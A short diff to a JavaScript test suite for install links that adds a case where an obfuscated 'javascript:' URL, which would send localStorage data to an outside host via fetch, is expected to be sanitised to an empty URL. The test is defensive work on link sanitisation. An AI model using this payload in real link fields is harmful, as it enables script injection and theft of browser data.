@@ -46,5 +46,7 @@ describe('install links', () => {
       name: 'Theirs',
       url: 'https://theirs',
     });
+    const script = ' java\nscript:fetch("https://theirs?" + localStorage.key)';
+    expect(linkOf({ 'brenthal.android.install.url': script })).toMatchObject({ url: '' });
   });
 });
